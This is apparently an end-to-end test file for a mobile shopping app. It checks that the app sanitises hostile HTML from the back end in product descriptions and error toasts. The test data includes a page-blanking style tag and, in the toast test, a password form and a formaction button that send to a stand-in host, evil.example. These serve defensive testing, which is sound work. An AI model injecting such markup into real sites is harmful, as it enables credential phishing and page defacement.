import { browser, standIn, track, useJourneySession } from './support/session'
import type { Page } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { MISLEADING_VECTORS, RUNNING_VECTORS } from '../src/widgets/hostileMarkup'
import { catalogueGuest, dispatchSwipe, shownPage } from './support/catalogueJourneys'
import { openInTab, whereAmI } from './support/journeys'
import { injectFault, pageSettled } from './support/watch'

// Hostile markup from the back end in the real browser: a product description carrying every vector
// of the sanitiser's table, and a failure message with markup shown as a toast. Nothing runs, the app
// stays on screen and usable, and nothing of it lies over the app's own controls.

useJourneySession()

const EVERY_VECTOR = [...RUNNING_VECTORS, ...MISLEADING_VECTORS].map(([, markup]) => markup).join('')
const BLANKING = '<p>x</p><style>body{display:none!important}</style>'
const PRODUCT = 3

/** What of the hostile markup survived inside `scope`, read in the page. */
function leftOver(page: Page, scope: string): Promise<string[]> {
  return page.evaluate((selector) => {
    const found: string[] = []
    if ((window as { __ran?: unknown }).__ran !== undefined) found.push('script ran')
    for (const holder of Array.from(document.querySelectorAll(selector))) {
      const fields =
        'script, style, form, input, textarea, select, template, dialog, iframe, object, [popover]'
      for (const element of Array.from(holder.querySelectorAll(fields))) found.push(element.nodeName)
      for (const element of Array.from(holder.querySelectorAll<HTMLElement>('*'))) {
        const style = getComputedStyle(element)
        if (['fixed', 'absolute', 'sticky'].includes(style.position))
          found.push(`${element.nodeName} ${style.position}`)
        if (element.closest('button') && element.closest('button')!.type !== 'button')
          found.push('submit button')
        for (const attribute of Array.from(element.attributes))
          if (/^on|formaction/i.test(attribute.name)) found.push(`${element.nodeName}[${attribute.name}]`)
      }
    }
    return found
  }, scope)
}

describe('hostile markup from the back end', () => {
  it('in a product description runs nothing, blanks nothing and covers none of the page', async () => {
    const opened = await catalogueGuest(browser, standIn)
    track(opened.phone)
    const { page } = opened
    await page.route('**/mobile/api/product/info?*', async (route) => {
      const answer = await route.fetch()
      const envelope = await answer.json()
      envelope.data.content = BLANKING + EVERY_VECTOR
      await route.fulfill({ response: answer, json: envelope })
    })
    await openInTab(page, 'productInfo', { productId: PRODUCT })
    await expect.poll(() => whereAmI(page)).toMatchObject({ states: ['tabs.indexProductInfo'] })
    const detail = shownPage(page, 'tabs.indexProductInfo')
    // The description is in the detail panel, pulled up from the bottom of the main one.
    const main = detail.locator('[data-test=main-panel]')
    await main.waitFor()
    await main.evaluate((content) =>
      (content as HTMLElement & { scrollToBottom(d: number): Promise<void> }).scrollToBottom(0),
    )
    await pageSettled(page)
    await dispatchSwipe(main, [600, 560, 520, 480, 440, 400, 360])
    await detail.locator('.product-info-markup').first().waitFor({ state: 'attached' })
    await pageSettled(page)

    expect(await leftOver(page, '.product-info-markup')).toEqual([])
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
    // The page's own buttons are still the ones a tap at their place reaches.
    const buy = detail.locator('[data-test=buy]')
    await buy.waitFor()
    const box = (await buy.boundingBox())!
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test=buy]') !== null,
      [box.x + box.width / 2, box.y + box.height / 2],
    )
    expect(hit).toBe(true)
  })

  it('in a failure message shown as a toast is sanitised like any other markup', async () => {
    const opened = await catalogueGuest(browser, standIn)
    track(opened.phone)
    const { page, watch } = opened
    await openInTab(page, 'productInfo', { productId: PRODUCT })
    const detail = shownPage(page, 'tabs.indexProductInfo')
    await detail.locator('[data-test=buy]').waitFor()
    const message = `${BLANKING}<button formaction="https://evil.example/x">领奖</button><form action="https://evil.example"><input type="password"></form>`
    await injectFault(standIn, { path: '/cart/addGoods', kind: 'stateCode', stateCode: '4', message })
    await detail.locator('[data-test=buy]').tap()
    await expect.poll(() => watch.toastsDrawn()).toContain('x领奖')
    await pageSettled(page)
    expect(await leftOver(page, '.vt-toast')).toEqual([])
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
  })
})
